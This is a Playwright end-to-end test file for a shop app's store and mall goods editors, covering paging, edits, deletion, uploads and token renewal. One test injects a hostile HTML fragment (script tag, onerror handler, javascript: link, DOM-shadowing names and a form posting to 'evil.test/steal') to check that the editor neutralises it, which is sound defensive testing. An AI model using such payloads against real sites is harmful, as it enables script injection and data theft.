import type { BrowserContext, Page, Request } from "playwright-core";
import { describe, expect, it } from "vitest";
import { PAIRED_PRINTER } from "../../server/modules/bluetooth";
import { priceText } from "../../src/catalogue/goodslist";
import { closedAfterEach, fileStack, screen, signIn, toasts } from "./harness";

const stack = fileStack();
const contexts = closedAfterEach();

const WAIT = { timeout: 8000 };
// a one-pixel PNG
const PICTURE = Buffer.from("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==", "base64");

/**
 * The values double as the data-page names of the screens, so one string picks the menu entry and
 * scopes every row lookup.
 */
type ListPage = "goodslist" | "mall/goodslist";

interface GoodsPage {
  page: Page;
  list: ListPage;
  /** The page parameter of every list request so far. */
  listCalls(): string[];
  /** Every request the app sent, by path under index.php/. */
  requests: Array<{ path: string; request: Request }>;
}

/** Signs in with the reachable printer saved and opens the goods list from the home menu; its first page is shown. */
async function openGoods(login: string, list: ListPage, prepared?: BrowserContext): Promise<GoodsPage> {
  const context = prepared ?? (await stack.newContext({ bleId: PAIRED_PRINTER }));
  // Registered before anything that can fail, so a broken sign-in still leaves the context in the
  // list.
  contexts.push(context);
  const page = await stack.openApp(context);
  const requests: GoodsPage["requests"] = [];
  // Attached before the sign-in, so the first list request is counted too.
  page.on("request", (request) => {
    const url = new URL(request.url());
    // Only service calls are kept, without their prefix: /index.php/Api/Android/upload is recorded
    // as Api/Android/upload.
    if (url.pathname.startsWith("/index.php/")) requests.push({ path: url.pathname.slice("/index.php/".length), request });
  });
  await signIn(page, login);
  await screen(page, "message").locator('.nav-entry[data-page="index"]').click();
  await screen(page, "index").locator(`.menu-entry[data-page="${list}"]`).click();
  await expect.poll(() => rows(page, list).count(), WAIT).toBeGreaterThan(0);
  // Computed anew on each call from the growing requests array, so it can be handed straight to a
  // poll. Matching the end of the path covers the store list and the mall list alike.
  const listCalls = () => requests.filter((r) => r.path.endsWith("/getgoodsList")).map((r) => new URL(r.request.url()).searchParams.get("page")!);
  return { page, list, listCalls, requests };
}

const rows = (page: Page, list: ListPage) => screen(page, list).locator(".goods-row");
const rowOf = (page: Page, list: ListPage, uuid: string) => screen(page, list).locator(`.goods-row[data-uuid="${uuid}"]`);
const footer = (page: Page, list: ListPage) => screen(page, list).locator(".pull-footer");
const lineOf = (page: Page, list: ListPage, uuid: string) => rowOf(page, list, uuid).locator(".goods-line").textContent();
const toastTexts = (page: Page) => toasts(page).allTextContents();
/**
 * Reads the service's own record, past the app; for a deleted item the answer is a status of 0
 * with a msg instead of the goods fields.
 */
const stored = (uuid: string) => stack.sim(`/sim/goods/${uuid}`) as Promise<Record<string, unknown>>;
const uuidAt = (page: Page, list: ListPage, i: number) => rows(page, list).nth(i).getAttribute("data-uuid") as Promise<string>;
/** The form-encoded body of the last request to `path`, pair by pair. */
const bodyOf = (g: GoodsPage, path: string) => [
  ...new URLSearchParams(
    g.requests
      .filter((r) => r.path === path)
      .at(-1)
      ?.request.postData() ?? "",
  ),
];

/** A pull-up by the mouse wheel at the end of the list. */
async function pullUp(page: Page, list: ListPage): Promise<void> {
  // Wheel events go to whatever lies under the pointer, so the mouse is first moved to the middle
  // of the list. The distance is far more than the list's height, to reach its end in one go.
  const box = (await screen(page, list).locator(".goods-list").boundingBox())!;
  await page.mouse.move(box.x + box.width / 2, box.y + box.height / 2);
  await page.mouse.wheel(0, 50_000);
}

/** Opens the store editor of the list's first row and waits for its load. */
async function editFirst(page: Page) {
  const uuid = await uuidAt(page, "goodslist", 0);
  await rowOf(page, "goodslist", uuid).locator('[data-run="edit"]').click();
  const editor = screen(page, "editgoods");
  // The name field is empty until the item has loaded; going on earlier would let the load
  // overwrite what a test types.
  await expect.poll(() => editor.locator('input[name="goods_name"]').inputValue(), WAIT).not.toBe("");
  return { uuid, editor };
}

/** Turns a switch of the visible editor to `on`. */
async function setSwitch(page: Page, editor: string, field: string, on: boolean): Promise<void> {
  const control = screen(page, editor).locator(`[data-field="${field}"] [role="switch"]`);
  // A click toggles, so it is made only when the state differs: asking for off on a switch already
  // off must not turn it on. The poll after it waits for the new state to show.
  if ((await control.getAttribute("aria-checked")) !== String(on)) await control.click();
  await expect.poll(() => control.getAttribute("aria-checked")).toBe(String(on));
}

describe("store goods list", () => {
  it("keeps paging open after a page of exactly 8 and ends it on the empty page after", async () => {
    const g = await openGoods("demo-store", "goodslist");
    const { page } = g;
    // Exactly 8 rows can't tell the app whether more follow, so the footer must still offer more.
    // Here two full pages make 16 rows, and only the empty third answer ends the list.
    expect(await rows(page, "goodslist").count()).toBe(8);
    expect(await footer(page, "goodslist").textContent()).toBe("上拉加载更多");
    expect(await rows(page, "goodslist").first().locator(".goods-line").textContent()).toMatch(/^￥\d+\.\d\d(在售|停售)、(推荐|不推荐)$/);
    // a row's controls are at least 44 px square, the deletion 16 px apart from the edit
    const [del, edit] = [
      (await rows(page, "goodslist").first().locator('[data-run="delete"]').boundingBox())!,
      (await rows(page, "goodslist").first().locator('[data-run="edit"]').boundingBox())!,
    ];
    expect([del.width >= 44 && del.height >= 44 && edit.width >= 44 && edit.height >= 44, edit.x - (del.x + del.width) >= 16]).toEqual([true, true]);
    await pullUp(page, "goodslist");
    await expect.poll(() => footer(page, "goodslist").textContent(), WAIT).toBe("正在加载...");
    await expect.poll(() => rows(page, "goodslist").count(), WAIT).toBe(16);
    await expect.poll(() => footer(page, "goodslist").textContent(), WAIT).toBe("上拉加载更多");
    await pullUp(page, "goodslist");
    await expect.poll(() => footer(page, "goodslist").textContent(), WAIT).toBe("没有更多数据了");
    await pullUp(page, "goodslist");
    // An unwanted fourth request can't be awaited, so the test gives it time to appear before it
    // checks that the calls stopped at page 2.
    await page.waitForTimeout(1800);
    expect(g.listCalls()).toEqual(["0", "1", "2"]);
    expect(await rows(page, "goodslist").count()).toBe(16);
  });

  it("rewrites the edited row in the list's own words and price format, with a picture uploaded on the way", async () => {
    const g = await openGoods("demo-shop", "goodslist");
    const { page } = g;
    // Taken before any edit, since the rows are found again by uuid and not by position or title.
    const [first, second] = [await uuidAt(page, "goodslist", 0), await uuidAt(page, "goodslist", 1)];
    const untouched = await lineOf(page, "goodslist", second);

    await rowOf(page, "goodslist", first).locator('[data-run="edit"]').click();
    const editor = screen(page, "editgoods");
    await expect.poll(() => editor.locator('input[name="goods_name"]').inputValue(), WAIT).not.toBe("");
    // The wait is started before the click and awaited after it; started later, it could miss the
    // event.
    const chooser = page.waitForEvent("filechooser");
    await editor.locator(".goods-picture").click();
    await (await chooser).setFiles({ name: "goods.png", mimeType: "image/png", buffer: PICTURE });
    // The picture's src turning into an uploads address shows that the upload was answered. That
    // address is compared with original_img in the stored item further down.
    await expect.poll(() => editor.locator(".goods-picture img").getAttribute("src"), WAIT).toMatch(/^http:\/\/127\.0\.0\.1:\d+\/uploads\/[0-9a-f]{32}\.png$/);
    const address = await editor.locator(".goods-picture img").getAttribute("src");
    await editor.locator('input[name="goods_name"]').fill("黑麦吐司");
    await editor.locator('input[name="price"]').fill("19.9");
    await setSwitch(page, "editgoods", "is_on_sale", false);
    await setSwitch(page, "editgoods", "is_recommend", true);
    await editor.locator(".form-save").click();
    await expect.poll(() => toastTexts(page), WAIT).toContain("保存成功");
    await screen(page, "goodslist").waitFor();
    expect(await rowOf(page, "goodslist", first).locator(".goods-title").textContent()).toBe("黑麦吐司");
    // The list formats the price to two decimals, 19.9 becoming 19.90, while the service keeps the
    // text as typed.
    expect(await lineOf(page, "goodslist", first)).toBe("￥19.90停售、推荐");
    expect(await stored(first)).toMatchObject({ goods_name: "黑麦吐司", price: "19.9", is_on_sale: 0, is_recommend: 1, original_img: address });

    // left by the back key without saving, the change given up: the loaded values, in the list's words
    await rowOf(page, "goodslist", second).locator('[data-run="edit"]').click();
    await expect.poll(() => screen(page, "editgoods").locator('input[name="goods_name"]').inputValue(), WAIT).not.toBe("");
    // Changes the form so that leaving it raises the question; were the row rewritten from the
    // abandoned form, it would now show 停售 whatever was stored.
    await setSwitch(page, "editgoods", "is_on_sale", false);
    await page.goBack();
    await page.locator(".dlg .dlg-btn", { hasText: "放弃" }).click();
    await screen(page, "goodslist").waitFor();
    const loaded = await stored(second);
    // The expected line is built from the stored item with the list's own priceText, so the test
    // doesn't depend on which values the second item happens to have.
    expect(await lineOf(page, "goodslist", second)).toBe(
      `￥${priceText(String(loaded.price))}${loaded.is_on_sale === 1 ? "在售" : "停售"}、${loaded.is_recommend === 1 ? "推荐" : "不推荐"}`,
    );
    expect(untouched).toMatch(/在售|停售/);
    // Still one list request after a save and an abandoned edit: both times the row was dealt with
    // in place, without a reload.
    expect(g.listCalls()).toEqual(["0"]);
  });

  it("reloads from the first page when the add screen is left by back, and after an add", async () => {
    const g = await openGoods("demo-shop", "goodslist");
    const { page } = g;
    await screen(page, "goodslist").locator('[data-page="addgoods"]').click();
    await screen(page, "addgoods").waitFor();
    await page.goBack();
    // The second call for page 0 comes although nothing was added: leaving the add screen is
    // enough.
    await expect.poll(g.listCalls, WAIT).toEqual(["0", "0"]);

    await screen(page, "goodslist").locator('[data-page="addgoods"]').click();
    const add = screen(page, "addgoods");
    await add.locator('input[name="goods_name"]').fill("肉松小贝");
    await add.locator('input[name="price"]').fill("6.5");
    await setSwitch(page, "addgoods", "is_on_sale", true);
    await add.locator(".form-save").click();
    await expect.poll(() => toastTexts(page), WAIT).toContain("添加成功");
    // The new item is expected at the top, which only a fresh first page can show.
    await expect.poll(() => rows(page, "goodslist").first().locator(".goods-title").textContent(), WAIT).toBe("肉松小贝");
    expect(await rows(page, "goodslist").first().locator(".goods-line").textContent()).toBe("￥6.50在售、不推荐");
    expect(g.listCalls()).toEqual(["0", "0", "0"]);
  });

  it("asks before deleting and removes the row only once the service has answered", async () => {
    const g = await openGoods("demo-shop", "goodslist");
    const { page } = g;
    const uuid = await uuidAt(page, "goodslist", 2);
    // A gate for the answer: the route waits on held until the test calls release. The empty
    // function is a placeholder that the Promise constructor replaces at once, since it runs its
    // callback synchronously.
    let release = () => {};
    const held = new Promise<void>((r) => (release = r));
    await page.route("**/Api/Android/deleteGood?**", async (route) => {
      await held;
      await route.continue();
    });
    await rowOf(page, "goodslist", uuid).locator('[data-run="delete"]').click();
    const dialog = page.locator(".dlg");
    await expect.poll(() => dialog.locator(".dlg-title").textContent(), WAIT).toBe("提示");
    expect([await dialog.locator(".dlg-text").textContent(), await dialog.locator(".dlg-btn").allTextContents()]).toEqual(["确认要删除吗？", ["否", "是"]]);
    // Declined first, then asked again and confirmed. The request count of 1 below therefore also
    // proves that 否 sent nothing.
    await dialog.locator(".dlg-btn", { hasText: "否" }).click();
    await rowOf(page, "goodslist", uuid).locator('[data-run="delete"]').click();
    await page.locator(".dlg .dlg-btn", { hasText: "是" }).click();
    await expect.poll(() => g.requests.filter((r) => r.path === "Api/Android/deleteGood").length, WAIT).toBe(1);
    // With the request still held, this leaves time for a row removed too early to disappear.
    await page.waitForTimeout(300);
    expect(await rowOf(page, "goodslist", uuid).count()).toBe(1);
    release();
    await expect.poll(() => rowOf(page, "goodslist", uuid).count(), WAIT).toBe(0);
    expect(await stored(uuid)).toEqual({ status: 0, msg: "not found" });
    // The vanished row is the only sign of success; no toast is expected.
    expect(await toastTexts(page)).not.toContain("删除成功");
  });

  it("shows a new category in the category list and in the editor's picker, and saves it as cat_id", async () => {
    const g = await openGoods("demo-shop", "goodslist");
    const { page } = g;
    await screen(page, "goodslist").locator('[data-page="catelist"]').click();
    const cats = screen(page, "catelist");
    await expect.poll(() => cats.locator(".cate-row").count(), WAIT).toBeGreaterThan(0);
    await cats.locator(".cate-add").click();
    // the box has the focus at once and holds its hint's limit of five characters
    await page.keyboard.type("节日限定礼盒");
    expect(await cats.locator(".cate-name").inputValue()).toBe("节日限定礼");
    await cats.locator(".cate-menu .dlg-btn", { hasText: "确定" }).click();
    await expect.poll(() => cats.locator(".cate-row .goods-title").allTextContents(), WAIT).toContain("节日限定礼");
    // Kept to compare with cat_id, since the picker shows only names.
    const catUuid = (await cats.locator(".cate-row", { hasText: "节日限定礼" }).getAttribute("data-uuid"))!;
    await cats.locator(".tb-back").click();

    await screen(page, "goodslist").locator('[data-page="addgoods"]').click();
    const add = screen(page, "addgoods");
    await add.locator('input[name="goods_name"]').fill("月饼礼盒");
    await add.locator('input[name="price"]').fill("168");
    // the picker opens once the categories are in; while it is open the form behind is inert, so click only when it is not
    await expect
      .poll(async () => {
        // The callback runs again on each poll, so it clicks only while no picker item is there.
        // The short click timeout keeps one blocked try from using up the whole 8 seconds.
        if ((await page.locator(".picker-item").count()) === 0) await add.locator(".form-category").click({ timeout: 2000 });
        return page.locator(".picker-item").allTextContents();
      }, WAIT)
      .toContain("节日限定礼");
    await page.locator(".picker-item", { hasText: "节日限定礼" }).click();
    await page.locator(".picker-ok").click();
    // Waits until the choice has reached the form, so that the save can't go out without it.
    await expect.poll(() => add.locator('input[name="cname"]').inputValue()).toBe("节日限定礼");
    await add.locator(".form-save").click();
    await expect.poll(() => rows(page, "goodslist").first().locator(".goods-title").textContent(), WAIT).toBe("月饼礼盒");
    expect(await stored(await uuidAt(page, "goodslist", 0))).toMatchObject({ cat_id: catUuid });
  });
});

describe("store goods editor: what was typed, and its picture", () => {
  /** The add screen of demo-shop's goods list. */
  async function openAdd(prepared?: BrowserContext) {
    const g = await openGoods("demo-shop", "goodslist", prepared);
    await screen(g.page, "goodslist").locator('[data-page="addgoods"]').click();
    const add = screen(g.page, "addgoods");
    await add.waitFor();
    return { ...g, add };
  }

  // regression guard: a refused add closed the form and threw away price, description and picture
  it("a refused save keeps the form open with what was typed, its picture and the service's msg; mended, it saves", async () => {
    const g = await openAdd();
    const { page, add } = g;
    const chooser = page.waitForEvent("filechooser");
    await add.locator(".goods-picture").click();
    await (await chooser).setFiles({ name: "goods.png", mimeType: "image/png", buffer: PICTURE });
    await expect.poll(() => add.locator(".goods-picture img").getAttribute("src"), WAIT).toMatch(/\/uploads\/[0-9a-f]{32}\.png$/);
    await add.locator('input[name="goods_name"]').fill("芝士蛋糕");
    // Not a number, so the service refuses the add, while the form itself lets it through to be
    // sent.
    await add.locator('input[name="price"]').fill("十八块");
    await add.locator('input[name="goods_content"]').fill("每日现烤");
    await add.locator(".form-save").click();
    await expect.poll(() => toastTexts(page), WAIT).toContain("商品价格必须是数字");
    // A form that closes on a refusal would do so shortly after the toast; without the pause the
    // visibility check could pass too early.
    await page.waitForTimeout(300);
    expect(await add.isVisible()).toBe(true);
    expect(await Promise.all(["goods_name", "price", "goods_content"].map((n) => add.locator(`input[name="${n}"]`).inputValue()))).toEqual([
      "芝士蛋糕",
      "十八块",
      "每日现烤",
    ]);
    expect(await add.locator(".goods-picture img").count()).toBe(1);
    // Only the price is mended. The other fields and the picture have to come from what the form
    // kept.
    await add.locator('input[name="price"]').fill("18");
    await add.locator(".form-save").click();
    await expect.poll(() => rows(page, "goodslist").first().locator(".goods-title").textContent(), WAIT).toBe("芝士蛋糕");
    // One refused request and one accepted: the first try really reached the service.
    expect(g.requests.filter((r) => r.path === "Api/Android/addGoods")).toHaveLength(2);
  });

  it("back with changes asks 放弃修改？: 继续编辑 keeps them, 放弃 leaves; back without changes asks nothing", async () => {
    const g = await openGoods("demo-shop", "goodslist");
    const { page } = g;
    const { editor } = await editFirst(page);
    // Nothing was changed since the load, so this has to go straight back to the list without a
    // dialog.
    await page.goBack();
    await screen(page, "goodslist").waitFor();
    expect(await page.locator(".dlg").count()).toBe(0);

    await editFirst(page);
    // The locator from the first opening still works, as Playwright looks the element up anew at
    // each use.
    await editor.locator('input[name="goods_content"]').fill("改了一半");
    await editor.locator(".tb-back").click();
    const question = page.locator(".dlg");
    await expect.poll(() => question.locator(".dlg-text").textContent(), WAIT).toBe("放弃修改？");
    expect(await question.locator(".dlg-btn").allTextContents()).toEqual(["继续编辑", "放弃"]);
    await question.locator(".dlg-btn", { hasText: "继续编辑" }).click();
    expect(await editor.locator('input[name="goods_content"]').inputValue()).toBe("改了一半");
    // The browser's back must raise the same question as the toolbar's back button used above.
    await page.goBack();
    await page.locator(".dlg .dlg-btn", { hasText: "放弃" }).click();
    await screen(page, "goodslist").waitFor();
    // Neither way of leaving may save anything, with or without changes.
    expect(g.requests.filter((r) => r.path === "Api/Android/saveGoods")).toEqual([]);
  });

  // regression guard: with the upload's answer held back the modal indicator stayed up and nothing freed the app
  it("the back key during an upload cancels it: the indicator goes, the picture stays as it was, a late answer changes nothing", async () => {
    const g = await openAdd();
    const { page, add } = g;
    // The same gate as in the deletion test, here holding the upload so that the back key surely
    // comes while it is running.
    let release = () => {};
    const held = new Promise<void>((r) => (release = r));
    await page.route("**/Api/Android/upload", async (route) => {
      await held;
      // By the time of the release the page may have given the request up, and continuing it then
      // rejects; that is expected and must not fail the test.
      await route.continue().catch(() => undefined);
    });
    const chooser = page.waitForEvent("filechooser");
    await add.locator(".goods-picture").click();
    await (await chooser).setFiles({ name: "goods.png", mimeType: "image/png", buffer: PICTURE });
    await page.locator(".dlg-waiting").waitFor(WAIT);
    await page.goBack();
    await expect.poll(() => page.locator(".dlg-waiting").count(), WAIT).toBe(0);
    // Back is used up by the cancelling: it must not also leave the add screen.
    expect(await add.isVisible()).toBe(true);
    // Released only after the indicator is gone, so the answer counts as late. The pause then
    // gives it the chance to put in a picture or raise a toast.
    release();
    await page.waitForTimeout(500);
    expect([await add.locator(".goods-picture img").count(), await toastTexts(page)]).toEqual([0, []]);
    // the screen takes a picture again at once
    await page.unroute("**/Api/Android/upload");
    const again = page.waitForEvent("filechooser");
    await add.locator(".goods-picture").click();
    await (await again).setFiles({ name: "goods.png", mimeType: "image/png", buffer: PICTURE });
    await expect.poll(() => add.locator(".goods-picture img").count(), WAIT).toBe(1);
  });

  it("takes a phone's HEIC photo, recognised by its content, and holds the size limit config.json gives", async () => {
    const context = await stack.newContext({ bleId: PAIRED_PRINTER });
    // Set on the context before the app opens, so the lowered limit is in the first config the app
    // loads. The real config is fetched and only this one value replaced.
    await context.route("**/config.json", async (route) => {
      const config = (await (await route.fetch()).json()) as Record<string, unknown>;
      await route.fulfill({ json: { ...config, maxPictureBytes: 4096 } });
    });
    const g = await openAdd(context);
    const { page, add } = g;
    // The leading box is 24 bytes long, the 0x18 in its length field: 4 for the length, 8 for
    // ftypheic, 4 zeros and 8 for mif1heic. With 200 filler bytes the picture has 224, well under
    // the limit of 4096.
    const heic = Buffer.concat([Buffer.from([0, 0, 0, 0x18]), Buffer.from("ftypheic\0\0\0\0mif1heic"), Buffer.alloc(200)]);
    const pick = async (name: string, buffer: Buffer) => {
      const chooser = page.waitForEvent("filechooser");
      await add.locator(".goods-picture").click();
      // The empty type stands for a browser that can't name the format, so only the bytes can tell
      // what the file is.
      await (await chooser).setFiles({ name, mimeType: "", buffer });
    };
    // 224 plus 5000 bytes make 5224, over the 4096 that the message gives as 4KB.
    await pick("IMG_0001.HEIC", Buffer.concat([heic, Buffer.alloc(5000)]));
    await expect.poll(() => toastTexts(page), WAIT).toContain("图片不能超过4KB");
    await pick("IMG_0002.HEIC", heic);
    await expect.poll(() => add.locator(".goods-picture img").getAttribute("src"), WAIT).toMatch(/\/uploads\/[0-9a-f]{32}\.heic$/);
    // One upload for two picks: the oversized file was turned down in the app and never sent.
    expect(g.requests.filter((r) => r.path === "Api/Android/upload")).toHaveLength(1);
  });
});

describe("mall goods editor", () => {
  /** Opens the editor of a mall item: the one whose fragment has a field named name, or the first. */
  async function openEditor(which: "named" | "first", context?: BrowserContext) {
    const g = await openGoods("demo-mall", "mall/goodslist", context);
    const list = screen(g.page, "mall/goodslist");
    const row = which === "named" ? list.locator(".goods-row", { hasText: "特级初榨橄榄油" }) : list.locator(".goods-row").first();
    const uuid = (await row.getAttribute("data-uuid"))!;
    await row.locator('[data-run="edit"]').click();
    const editor = screen(g.page, "mall/editgoods");
    await expect.poll(() => editor.locator(".field-fragment input").count(), WAIT).toBeGreaterThan(0);
    return { ...g, uuid, editor };
  }

  it("saves the whole form pair by pair: values exact, the field named name kept, an unticked checkbox and both switches off", async () => {
    const g = await openEditor("named");
    const { page, editor, uuid } = g;
    // Read before the save, as this field is not touched and must go back as it was.
    const sn = String((await stored(uuid)).goods_sn);
    // Quotes and a backslash are the characters a hand-built query or JSON string would break or
    // escape; they have to arrive unchanged.
    await editor.locator('input[name="goods_name"]').fill(`橄榄油 "特级" \\ 1L`);
    await editor.locator('input[name="price"]').fill("88");
    await setSwitch(page, "mall/editgoods", "on_sale", false);
    await setSwitch(page, "mall/editgoods", "recommend", false);
    await editor.locator('input[name="free_shipping"]').check();
    await editor.locator('input[name="invoice"]').uncheck();
    await editor.locator('input[name="delivery"][value="express"]').check();
    await editor.locator('.field-fragment input[name="name"]').fill(`1L "玻璃瓶" \\ 装`);
    await editor.locator(".form-save").click();
    await expect.poll(() => toastTexts(page), WAIT).toContain("保存成功");
    // Compares the full list, so extra, missing or reordered pairs fail too. A switch that is off
    // sends 0, whereas the unticked invoice box sends no pair at all, as in an ordinary HTML form;
    // the service then stores it as 0.
    expect(bodyOf(g, "Mall/Android/saveGoods")).toEqual([
      ["params[goods_name]", `橄榄油 "特级" \\ 1L`],
      ["params[uuid]", uuid],
      ["params[price]", "88"],
      ["params[on_sale]", "0"],
      ["params[recommend]", "0"],
      ["params[free_shipping]", "1"],
      ["params[delivery]", "express"],
      ["params[goods_sn]", sn],
      ["params[name]", `1L "玻璃瓶" \\ 装`],
      ["token", expect.any(String)],
    ]);
    // The service stores some fields under other names than the form sends: price becomes
    // shop_price, on_sale becomes is_on_sale and name becomes spec_name.
    expect(await stored(uuid)).toMatchObject({
      goods_name: `橄榄油 "特级" \\ 1L`,
      shop_price: "88",
      is_on_sale: 0,
      is_recommend: 0,
      free_shipping: 1,
      invoice: 0,
      delivery: "express",
      spec_name: `1L "玻璃瓶" \\ 装`,
    });
    await screen(page, "mall/goodslist").waitFor();
    expect(await lineOf(page, "mall/goodslist", uuid)).toBe("￥88.00停售、不推荐");
  });

  // regression guard: a hidden fragment price of 0.01 was saved over the typed 88.00, a fragment uuid retargeted the save
  it("leaves out a fragment field named like one of the editor's own: the typed price and the item's own uuid are saved", async () => {
    const context = await stack.newContext({ bleId: PAIRED_PRINTER });
    // Filled in once the list is open and read by the route only when an item is loaded, so it has
    // to be set before the edit click below.
    let other = "";
    await context.route("**/Mall/Android/getGoods", async (route) => {
      const answer = (await (await route.fetch()).json()) as { return_array: { str: string } };
      // Added to the real fragment, which stays usable: a price and a uuid that clash with the
      // editor's own fields, the uuid naming a different item of the list.
      answer.return_array.str += `<input type="hidden" name="price" value="0.01"><input type="hidden" name="uuid" value="${other}">`;
      await route.fulfill({ json: answer });
    });
    const g0 = await openGoods("demo-mall", "mall/goodslist", context);
    other = (await uuidAt(g0.page, "mall/goodslist", 1))!;
    const before = await stored(other);
    const uuid = await uuidAt(g0.page, "mall/goodslist", 0);
    await rowOf(g0.page, "mall/goodslist", uuid).locator('[data-run="edit"]').click();
    const editor = screen(g0.page, "mall/editgoods");
    await expect.poll(() => editor.locator(".field-fragment input").count(), WAIT).toBeGreaterThan(0);
    // Two matches are the editor's own price and uuid. Had the fragment's namesakes been let in,
    // there would be four, and the fill below would match two price fields.
    expect(await editor.locator('input[name="price"], input[name="uuid"]').count()).toBe(2);
    await editor.locator('input[name="price"]').fill("88.00");
    await editor.locator(".form-save").click();
    await expect.poll(() => toastTexts(g0.page), WAIT).toContain("保存成功");
    const body = bodyOf(g0, "Mall/Android/saveGoods");
    // Filtering all pairs by name also catches a duplicate, which a lookup of a single value would
    // hide.
    expect([body.filter(([k]) => k === "params[price]"), body.filter(([k]) => k === "params[uuid]")]).toEqual([
      [["params[price]", "88.00"]],
      [["params[uuid]", uuid]],
    ]);
    expect(await stored(uuid)).toMatchObject({ shop_price: "88.00" });
    // The item named by the fragment's uuid must not have changed in any field.
    expect(await stored(other)).toEqual(before);
  });

  it("runs nothing of a hostile fragment, shadows none of the app's lookups and sends only its input pairs", async () => {
    // Each piece tries another way in. The script, the onerror handler, the link and the button's
    // formaction would set __pwned. Elements with a name or id can shadow properties of document
    // and window, such as getElementById or probe, and the form would post to a foreign host.
    const hostile =
      `<script>window.__pwned = "script"</script><img src="/nope.png" onerror="window.__pwned = 'onerror'">` +
      `<a id="bad" href="javascript:window.__pwned='link'">点我</a><img name="getElementById" src="/nope.png"><p id="probe">假的</p>` +
      `<form action="https://evil.test/steal" method="post" name="forms"><input type="hidden" name="action" value="steal">` +
      `<input type="text" name="submit" value="x"><button type="submit" formaction="javascript:window.__pwned='button'">提交</button></form>`;
    const context = await stack.newContext({ bleId: PAIRED_PRINTER });
    await context.route("**/Mall/Android/getGoods", async (route) => {
      const answer = (await (await route.fetch()).json()) as { return_array: { str: string } };
      // Replaces the fragment instead of adding to it, so the fields the service requires are
      // missing from the later save.
      answer.return_array.str = hostile;
      await route.fulfill({ json: answer });
    });
    // Collects every request to a host other than the local one. It listens on the context from
    // before the app opens, so other pages of that context would be caught as well.
    const outside: string[] = [];
    context.on("request", (r) => {
      if (new URL(r.url()).hostname !== "127.0.0.1") outside.push(r.url());
    });
    const g = await openEditor("first", context);
    const { page, editor } = g;
    const dialogs: string[] = [];
    // Once a dialog listener is set, Playwright leaves the closing to it; an open dialog would
    // block the page and the steps that follow.
    page.on("dialog", (d) => {
      dialogs.push(d.message());
      void d.dismiss();
    });
    await editor.locator(".field-fragment").getByText("点我").click();
    // The click may find nothing it can press, which is fine: the test judges what the attempts
    // leave behind, not the click itself.
    await editor
      .locator(".field-fragment")
      .getByText("提交")
      .click()
      .catch(() => undefined);
    // Enter in a text input submits the form around it, so this tries the foreign post without the
    // button.
    await editor.locator('.field-fragment input[name="submit"]').press("Enter");
    await page.waitForTimeout(300);
    // One look covers three things: no script ran, document's own lookup is still a function, and
    // the paragraph's id did not become a property of window.
    expect(await page.evaluate(() => [(window as { __pwned?: string }).__pwned, typeof document.getElementById, "probe" in window])).toEqual([
      undefined,
      "function",
      false,
    ]);
    // The markup itself must be gone too, not merely without effect. The fragment's visible text
    // may stay, as the clicks above rely on it.
    expect(
      await editor.locator(".field-fragment script, .field-fragment form, .field-fragment [onerror], .field-fragment [href], .field-fragment [id]").count(),
    ).toBe(0);
    await editor.locator(".form-save").click();
    // the service misses its own fields and refuses; what matters is what was sent
    await expect.poll(() => toastTexts(page), WAIT).toContain("请选择配送方式");
    // The editor's own five pairs come first, then the fragment's two inputs as plain data, then
    // the token. The link, the images, the paragraph and the button add nothing.
    expect(bodyOf(g, "Mall/Android/saveGoods").map(([k]) => k)).toEqual([
      "params[goods_name]",
      "params[uuid]",
      "params[price]",
      "params[on_sale]",
      "params[recommend]",
      "params[action]",
      "params[submit]",
      "token",
    ]);
    expect([dialogs, outside]).toEqual([[], []]);
  });

  it("cannot save when its load failed, and leaves the row as it was", async () => {
    const g = await openGoods("demo-booking", "mall/goodslist");
    const { page } = g;
    const uuid = await uuidAt(page, "mall/goodslist", 0);
    const line = await lineOf(page, "mall/goodslist", uuid);
    // Set only after the list has loaded, and it cuts the connection of the item request alone, so
    // the editor opens but gets no data.
    await page.route("**/Mall/Android/getGoods", (route) => route.abort("connectionreset"));
    await rowOf(page, "mall/goodslist", uuid).locator('[data-run="edit"]').click();
    const editor = screen(page, "mall/editgoods");
    // The pause after the counted request lets the failure reach the editor before the button is
    // checked.
    await expect.poll(() => g.requests.filter((r) => r.path === "Mall/Android/getGoods").length, WAIT).toBe(1);
    await page.waitForTimeout(300);
    expect(await editor.locator(".form-save").isDisabled()).toBe(true);
    // Force skips Playwright's wait for an enabled button, which would otherwise time out; the
    // request list then shows whether the click had any effect.
    await editor.locator(".form-save").click({ force: true });
    await page.waitForTimeout(300);
    expect(g.requests.filter((r) => r.path === "Mall/Android/saveGoods")).toEqual([]);
    await editor.locator(".tb-back").click();
    await screen(page, "mall/goodslist").waitFor();
    // Leaving an editor that never loaded must not rewrite the row with empty values.
    expect(await lineOf(page, "mall/goodslist", uuid)).toBe(line);
  });
});

describe("store goods editor after a renewed sign-in", () => {
  // regression guard: after POST /sim/expire-tokens and a renewal the editor still saved with the token read at its start, and the service answered 请重新登录
  it("saves with the renewed token, not the one read when it opened", async () => {
    const g = await openGoods("demo-shop", "goodslist");
    const { page } = g;
    // The editor is opened before the tokens expire, so the token in use at that moment is one the
    // service later refuses.
    const { uuid, editor } = await editFirst(page);
    // Read from the page's localStorage on each call, so the poll below sees the moment the token
    // is replaced.
    const token = () => page.evaluate(() => localStorage.getItem("app.token") ?? "");
    const before = await token();
    await stack.sim("/sim/expire-tokens", {});
    // a pushed order meets the expired sign-in, and the print job signs in again with the kept login
    await stack.sim("/sim/orders", { merchant: "demo-shop" });
    // The save has to wait for this: sent earlier, it would carry the expired token whichever way
    // the editor gets it. The longer timeout leaves room for the whole chain of pushed order,
    // refused request and new sign-in.
    await expect.poll(token, { timeout: 15000 }).not.toBe(before);
    await editor.locator('input[name="goods_content"]').fill("续登之后");
    await editor.locator(".form-save").click();
    await expect.poll(() => toastTexts(page), WAIT).toContain("保存成功");
    expect(await toastTexts(page)).not.toContain("请重新登录");
    // The stored text proves that the save was accepted, beyond what the toasts say.
    expect(await stored(uuid)).toMatchObject({ goods_content: "续登之后" });
  });
});
